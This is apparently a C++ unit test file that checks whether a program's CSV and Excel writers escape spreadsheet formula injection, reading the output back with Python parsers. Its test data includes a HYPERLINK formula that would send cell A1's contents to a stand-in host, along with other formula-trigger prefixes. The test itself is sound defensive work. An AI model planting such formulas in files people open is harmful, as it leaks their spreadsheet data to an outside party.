// The one cell-safety rule of the files the program writes, read back by independent readers:
// python's csv for a CSV line, openpyxl for a workbook.
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>
#include <string>
#include <vector>

#include "support/python_script.h"
#include "support/test_env.h"
#include "utils/csv.h"
#include "utils/json_fwd.h"
#include "utils/xlsx_writer.h"

namespace qv::utils {
namespace {

const std::vector<std::string> HOSTILE = {"=HYPERLINK(\"http://x.example/\"&A1,\"ok\")",
                                          "@SUM(1+1)",
                                          "+34 Tienda",
                                          "-2+3 Bar",
                                          "\tTab",
                                          "Bar; \"Pepe\""};

class CellSafetyTest : public qv::testing::IsolatedTest {};

TEST_F(CellSafetyTest, CsvTextCellsReadBackAsTextWithTheirQuote) {
  std::string line;
  for (const std::string& name : HOSTILE) {
    if (!line.empty()) line += ';';
    append_safe_csv_field(line, name, ';');
  }
  qv::testing::write_file(root() / "cells.csv", line + "\r\n");
  const json read = qv::testing::run_python_script(root(), R"(
import csv, json, sys
print(json.dumps(next(csv.reader(open(sys.argv[1], newline='', encoding='utf-8'), delimiter=';'))))
)",
                                                   {(root() / "cells.csv").string()});
  json expected = json::array();
  for (const std::string& name : HOSTILE) expected.push_back(spreadsheet_safe(name));
  EXPECT_EQ(read, expected);
  EXPECT_EQ(expected[5], HOSTILE[5]);
  EXPECT_EQ(expected[2], "'+34 Tienda");
}

TEST_F(CellSafetyTest, WorkbookTextIsAlwaysAStringCell) {
  XlsxWriter book(root() / "cells.xlsx");
  const auto sheet = book.add_sheet("Datos");
  const auto bold = book.add_style({.bold = true});
  for (uint32_t row = 0; row < HOSTILE.size(); ++row) {
    book.write_text(sheet, row, 0, HOSTILE[row], row % 2 == 0 ? bold : nullptr);
  }
  book.merge_range(sheet, 10, 0, 10, 2, HOSTILE[0], bold);
  book.finish();
  const json read = qv::testing::run_python_script(root(), R"(
import json, sys, openpyxl
ws = openpyxl.load_workbook(sys.argv[1]).active
print(json.dumps([[c.value, c.data_type] for row in ws.iter_rows(max_col=1) for c in row
                  if c.value is not None]))
)",
                                                   {(root() / "cells.xlsx").string()});
  json expected = json::array();
  for (const std::string& name : HOSTILE) expected.push_back({name, "s"});
  expected.push_back({HOSTILE[0], "s"});
  EXPECT_EQ(read, expected);
}

}  // namespace
}  // namespace qv::utils
